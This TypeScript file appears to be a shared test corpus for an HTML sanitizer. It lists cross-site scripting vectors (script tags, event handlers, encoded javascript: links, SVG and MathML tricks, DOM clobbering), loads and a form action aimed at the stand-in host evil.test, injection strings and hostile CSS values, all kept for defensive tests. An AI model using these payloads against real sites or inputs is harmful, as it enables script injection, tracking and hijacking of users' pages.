// Hostile texts as a server might send them: markup that tries to run, navigate, load from elsewhere or clobber the
// page, and plain texts that try the places showing text. The sanitizer's tests, the demo server's test mode and the
// browser tests all use this one list.
//
// Whatever runs sets `window.__pwned` (or opens a dialog); whatever loads from outside names OUTSIDE. A page where
// `__pwned` is defined, a dialog opened or a request left for another host has let one through.

/** The global a vector sets when it runs; an element that clobbers it defines it too. */
export const MARKER = '__pwned'
/** The host of every outside address in the corpus; nothing may be fetched from it. */
export const OUTSIDE = 'https://evil.test'

/**
 * One type serves both the markup vectors and the plain texts, which is what lets `HOSTILE_TEXTS`
 * join the two lists by spreading them. An entry added to either list therefore reaches the joined
 * list as well, markup first. `leavesWords` can only be `true` or absent, so an entry that leaves
 * no words simply omits it; none of the plain texts sets it, since they are meant to be shown as
 * typed anyway.
 */
export interface HostileText {
  /**
   * A label that tells one entry from another by the trick it plays. It is not part of the
   * payload, so rewording it leaves the vector as it was. Keep it distinct, because many texts
   * differ by a few characters only, as the javascript links do.
   */
  name: string
  text: string
  /**
   * The sanitized markup may still hold the vector's code as inert words: the text of an element that was removed
   * (a textarea's) or a title.
   */
  leavesWords?: true
}

/**
 * The payload most vectors carry, here `window.__pwned=1`. It has to stay free of spaces, quotes
 * and angle brackets, because it is pasted into many contexts as it is: an unquoted attribute
 * (`onerror=window.__pwned=1`) would end at the first space, a double-quoted one at a double
 * quote, and the constructor call among the plain texts at a single quote. A vector cut short like
 * that would no longer run, and its test would pass without testing anything. The vector with the
 * entity-encoded body doesn't use this constant but spells the same statement by hand around
 * `MARKER`, so a change here has to be repeated there. The lists below interpolate it while the
 * module loads, so it must be declared before them.
 */
const run = `window.${MARKER}=1`
/**
 * A whole SVG document that runs the payload when it loads, for the two vectors that carry it in a
 * `data:image/svg+xml` address. Such a document is parsed as XML, so it needs the `xmlns` to count
 * as SVG at all and the closing `/>` to be well formed. Both vectors pass it through
 * `encodeURIComponent`: its double quotes would otherwise end the surrounding `src` or `href`, and
 * they become `%22`, as `<` becomes `%3C`. In the `use` vector the `#x` is added after the
 * encoding, so it stays a real fragment instead of turning into `%23x`.
 */
const svgRunning = `<svg xmlns="http://www.w3.org/2000/svg" onload="${run}"/>`

/** Markup vectors, for the places that show server markup (notices, notifications). */
export const MARKUP_VECTORS: HostileText[] = [
  // Scripts and event handlers.
  { name: 'script tag', text: `<p>Hi</p><script>${run}</script>` },
  { name: 'script with odd case and spacing', text: `<ScRiPt >${run}</sCrIpT >` },
  { name: 'image error handler', text: `<img src="x" onerror="${run}">` },
  { name: 'handler in capitals', text: `<b ONMOUSEOVER="${run}">b</b>` },
  { name: 'handler after slashes', text: `<img/src="x"/onerror=${run}>` },
  { name: 'handler after a newline', text: `<img src=x\nonerror\n=${run}>` },
  { name: 'handler with an entity-encoded body', text: `<img src=x onerror="&#x77;indow.${MARKER}&#61;1">` },
  {
    name: 'toggle of an open details',
    text: `<details open ontoggle="${run}"><summary>s</summary></details>`,
  },
  { name: 'autofocus with a focus handler', text: `<input autofocus onfocus="${run}">` },
  {
    name: 'textarea autofocus',
    text: `<textarea autofocus onfocus="${run}">t</textarea>`,
    leavesWords: true,
  },
  { name: 'body onload', text: `<body onload="${run}"><p>b</p></body>` },
  {
    name: 'media source error',
    text: `<video><source onerror="${run}"></video><audio src=x onerror="${run}"></audio>`,
  },
  { name: 'marquee start', text: `<marquee onstart="${run}">m</marquee>` },
  { name: 'object data', text: `<object data="javascript:${run}"></object>` },
  { name: 'embed source', text: `<embed src="javascript:${run}">` },
  {
    name: 'polyglot closing every raw text element',
    text: `javascript:/*--></title></style></textarea></script></xmp><svg/onload='+/"/+/onmouseover=1/+/[*/[]/+${run}//'>`,
    leavesWords: true,
  },

  // Script addresses in their encodings.
  { name: 'javascript link', text: `<a href="javascript:${run}">click</a>` },
  {
    name: 'javascript link hidden by entities and tabs',
    text: `<a href="jav&#x09;ascript&colon;${run}">x</a>`,
  },
  { name: 'javascript link in mixed case', text: `<a href="JaVaScRiPt:${run}">x</a>` },
  { name: 'javascript link after spaces', text: `<a href="   javascript:${run}">x</a>` },
  { name: 'javascript link split by a newline', text: `<a href="java\nscript:${run}">x</a>` },
  { name: 'javascript link split by a carriage return', text: `<a href="java&#13;script:${run}">x</a>` },
  {
    name: 'javascript link in decimal entities',
    text: `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${run}">x</a>`,
  },
  { name: 'javascript link in padded entities', text: `<a href="&#0000106&#0000097vascript:${run}">x</a>` },
  { name: 'javascript link in hex entities', text: `<a href="&#x6A;&#x61;vascript&#x3A;${run}">x</a>` },
  { name: 'javascript link behind a control character', text: `<a href="\u0001javascript:${run}">x</a>` },
  { name: 'javascript link with an encoded colon', text: `<a href="javascript&#58;${run}">x</a>` },
  { name: 'vbscript link', text: '<a href="vbscript:msgbox(1)">x</a>' },
  { name: 'data link', text: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>' },
  { name: 'data link in capitals', text: `<a href="DATA:text/html,<script>${run}</script>">x</a>` },
  { name: 'data image', text: '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">' },
  {
    name: 'data image in plain text',
    text: `<img src="data:image/svg+xml,${encodeURIComponent(svgRunning)}">`,
  },
  { name: 'javascript image', text: `<img src="javascript:${run}">` },
  { name: 'srcset', text: '<img src="https://ok.test/a.png" srcset="javascript:alert(1) 1x">' },

  // Frames, forms and page-level elements.
  { name: 'iframe', text: '<iframe src="https://evil.test"></iframe>' },
  { name: 'iframe with a script address', text: `<iframe src="javascript:${run}"></iframe>` },
  { name: 'iframe srcdoc', text: `<iframe srcdoc="<script>${run}</script>"></iframe>` },
  { name: 'iframe srcdoc in entities', text: `<iframe srcdoc="&lt;img src=x onerror=${run}&gt;"></iframe>` },
  { name: 'form posing as a button', text: '<form action="https://evil.test"><button>Go</button></form>' },
  { name: 'button formaction', text: `<form><button formaction="javascript:${run}">Go</button></form>` },
  { name: 'image input formaction', text: `<input type="image" src="x" formaction="javascript:${run}">` },
  { name: 'button outside a form', text: `<button formaction="javascript:${run}" autofocus>Go</button>` },
  { name: 'meta refresh to a script', text: `<meta http-equiv="refresh" content="0;url=javascript:${run}">` },
  { name: 'meta refresh away', text: '<meta http-equiv="refresh" content="0;url=https://evil.test/">' },
  { name: 'base address', text: '<base href="https://evil.test/"><img src="logo.png">' },
  { name: 'stylesheet link', text: '<link rel="stylesheet" href="https://evil.test/x.css">' },
  { name: 'prefetch link', text: '<link rel="prefetch" href="https://evil.test/p">' },

  // Styles.
  { name: 'style tag with expression', text: '<style>p{width:expression(alert(1))}</style><p>t</p>' },
  { name: 'style attribute', text: '<p style="background:url(javascript:alert(1))">t</p>' },
  { name: 'style import', text: "<style>@import 'https://evil.test/x.css';</style><p>t</p>" },
  {
    name: 'style with an outside image',
    text: '<style>body{background:url(https://evil.test/x.png)}</style>',
  },
  { name: 'style hiding the app', text: '<style>*{display:none!important}</style><p>t</p>' },
  {
    name: 'style attribute with an outside image',
    text: `<p style="background-image:url('https://evil.test/x.png')">t</p>`,
  },
  {
    name: 'style attribute covering the screen',
    text: '<div style="position:fixed;inset:0;z-index:99999;background:red">cover</div>',
  },
  {
    name: 'style attribute with behaviour',
    text: '<div style="behavior:url(x.htc);-moz-binding:url(x.xml)">t</div>',
  },
  {
    name: 'app layout classes',
    text: '<div class="position-fixed top-0 start-0 w-100 h-100 bg-danger">cover</div>',
  },

  // Namespace confusion.
  { name: 'svg with script', text: `<svg><script>${run}</script><circle r="4"/></svg>` },
  { name: 'svg onload', text: `<svg onload="${run}"></svg>` },
  { name: 'svg animation begin', text: `<svg><animate onbegin="${run}" attributeName="x" dur="1s"/></svg>` },
  {
    name: 'svg animated link',
    text: `<svg><a><animate attributeName="href" values="javascript:${run}"/><text y="20">x</text></a></svg>`,
  },
  { name: 'svg set of a handler', text: `<svg><set attributeName="onmouseover" to="${run}"/></svg>` },
  {
    name: 'svg foreign object',
    text: `<svg><foreignObject><img src=x onerror="${run}"></foreignObject></svg>`,
  },
  {
    name: 'svg use of a data document',
    text: `<svg><use href="data:image/svg+xml,${encodeURIComponent(svgRunning)}#x"/></svg>`,
  },
  {
    name: 'svg paragraph breaking out',
    text: `<svg><p><style><img src=x onerror="${run}"></style></p></svg>`,
  },
  { name: 'svg style holding markup', text: `<svg><style><img src=x onerror="${run}"></style></svg>` },
  { name: 'math with link', text: '<math><mtext><a xlink:href="javascript:alert(1)">x</a></mtext></math>' },
  {
    name: 'math glyph style',
    text: `<math><mi><mglyph><style><img src=x onerror="${run}"></style></mglyph></mi></math>`,
  },
  {
    name: 'math table glyph style',
    text: `<math><mtext><table><mglyph><style><img src=x onerror="${run}">`,
  },
  {
    name: 'form nested through math',
    text: `<form><math><mtext></form><form><mglyph><style></math><img src onerror="${run}">`,
  },
  {
    name: 'math annotation as html',
    text: `<math><annotation-xml encoding="text/html"><img src=x onerror="${run}"></annotation-xml></math>`,
  },

  // Parsing differences.
  { name: 'broken nesting', text: `<p><b>bold<i>both</b></p><img src=x onerror=${run}//` },
  { name: 'mutation through noscript', text: `<noscript><p title="</noscript><img src=x onerror=${run}>">` },
  { name: 'noscript holding an image', text: `<noscript><img src=x onerror="${run}"></noscript>` },
  { name: 'noscript closing a style', text: `<noscript><style></noscript><img src=x onerror="${run}">` },
  { name: 'template content', text: `<template><img src=x onerror="${run}"></template>` },
  { name: 'template holding a script', text: `<template><script>${run}</script></template><p>t</p>` },
  {
    name: 'textarea holding markup',
    text: `<textarea><img src=x onerror="${run}"></textarea>`,
    leavesWords: true,
  },
  { name: 'title holding markup', text: `<title><img src=x onerror="${run}"></title>`, leavesWords: true },
  { name: 'xmp holding markup', text: `<xmp><img src=x onerror="${run}"></xmp>`, leavesWords: true },
  { name: 'noembed holding markup', text: `<noembed><img src=x onerror="${run}"></noembed>` },
  { name: 'iframe holding markup', text: `<iframe><img src=x onerror="${run}"></iframe>` },
  { name: 'comment that is not one', text: `<!--<img src="--><img src=x onerror="${run}"//">` },
  { name: 'cdata section', text: `<![CDATA[><img src=x onerror="${run}">]]>` },
  { name: 'processing instruction', text: `<? foo="><script>${run}</script>">` },
  {
    name: 'attribute breaking out of its quotes',
    text: `<p title='"><img src=x onerror=${run}>'>t</p>`,
    leavesWords: true,
  },
  {
    name: 'unclosed attribute',
    text: `<a href="https://hr.test/x title="><img src=x onerror=${run}>">x</a>`,
  },

  // DOM clobbering.
  { name: 'image named cookie', text: '<img name="cookie" src="x">' },
  {
    name: 'form with the id location',
    text: '<form id="location"><input name="href" value="https://evil.test"></form>',
  },
  {
    name: 'anchors clobbering the marker',
    text: `<a id="${MARKER}" href="https://hr.test">a</a><a name="${MARKER}">b</a>`,
  },
  {
    name: 'image named like a document method',
    text: '<img name="getElementById"><img name="querySelector">',
  },
  {
    name: 'form named body with attributes',
    text: '<form name="body"><input name="attributes"><input id="parentNode"></form>',
  },
  { name: 'element with the id of the app root', text: '<div id="app">x</div><p id="defaultView">y</p>' },
  { name: 'object named like a global', text: '<object name="localStorage"></object><embed name="fetch">' },

  // Loads from outside.
  { name: 'outside image', text: '<img src="https://evil.test/track.png" alt="tracker">' },
  { name: 'outside image without a scheme', text: '<img src="//evil.test/track.png">' },
  {
    name: 'outside image set',
    text: '<img src="x" srcset="https://evil.test/a.png 1x, https://evil.test/b.png 2x">',
  },
  {
    name: 'picture source',
    text: '<picture><source srcset="https://evil.test/a.png"><img src="x"></picture>',
  },
  {
    name: 'video poster',
    text: '<video poster="https://evil.test/p.png" src="https://evil.test/v.mp4"></video>',
  },
  { name: 'image input', text: '<input type="image" src="https://evil.test/i.png">' },
  {
    name: 'table background',
    text: '<table background="https://evil.test/t.png"><tr><td>c</td></tr></table>',
  },
  { name: 'link ping', text: '<a href="https://hr.test/x" ping="https://evil.test/ping">x</a>' },
  { name: 'svg image', text: '<svg><image href="https://evil.test/s.png"/></svg>' },
]

/** Plain texts for places that show text (names, reasons, remarks): shown as typed, never as markup. */
export const PLAIN_TEXTS: HostileText[] = [
  { name: 'markup in a name', text: `<img src=x onerror=${run}>Rahim` },
  { name: 'quote breaking out', text: `"><svg onload=${run}>` },
  { name: 'single quote breaking out', text: `'; ${run}; //` },
  { name: 'template interpolation', text: `{{ constructor.constructor('${run}')() }}` },
  { name: 'template literal', text: `\${${run}}` },
  { name: 'script address as text', text: `javascript:${run}` },
  { name: 'script end tag', text: `</script><script>${run}</script>` },
  { name: 'entities as text', text: '&lt;b&gt;not bold&lt;/b&gt; &amp;amp;' },
  { name: 'right-to-left override', text: '\u202Efdp.exe\u202C and \u200Bzero\u200Dwidth\uFEFF' },
  { name: 'one long word', text: 'W'.repeat(320) },
  { name: 'long address', text: `https://hr.test/${'segment/'.repeat(40)}` },
  { name: 'many lines', text: Array.from({ length: 12 }, (_, i) => `line ${i + 1}`).join('\n') },
  { name: 'combining marks', text: 'Z\u0338\u0322\u031Ba\u0335l\u0334g\u0336o\u0337'.repeat(6) },
  { name: 'format directives', text: '%s%s%n%x %d {0} $1' },
  { name: 'prototype keys', text: '__proto__ constructor prototype toString' },
]

/** Colour settings that are no colour at all: none may be applied, load, run or break out of its place. */
export const NOT_COLOURS: string[] = [
  'url(https://evil.test/c.png)',
  'red;background-image:url(https://evil.test/c.png)',
  'expression(alert(1))',
  `#fff" onmouseover="${run}`,
  `javascript:${run}`,
]
/** Colours that are valid but odd for a badge or a header: nothing may break with them either. */
export const ODD_COLOURS: string[] = ['var(--bs-body-bg)', 'transparent']
/** Colours as a leave type or the company settings might carry them. */
export const HOSTILE_COLOURS: string[] = [...NOT_COLOURS, ...ODD_COLOURS]

/** Every text, markup first: what a plain field may receive too. */
export const HOSTILE_TEXTS: HostileText[] = [...MARKUP_VECTORS, ...PLAIN_TEXTS]
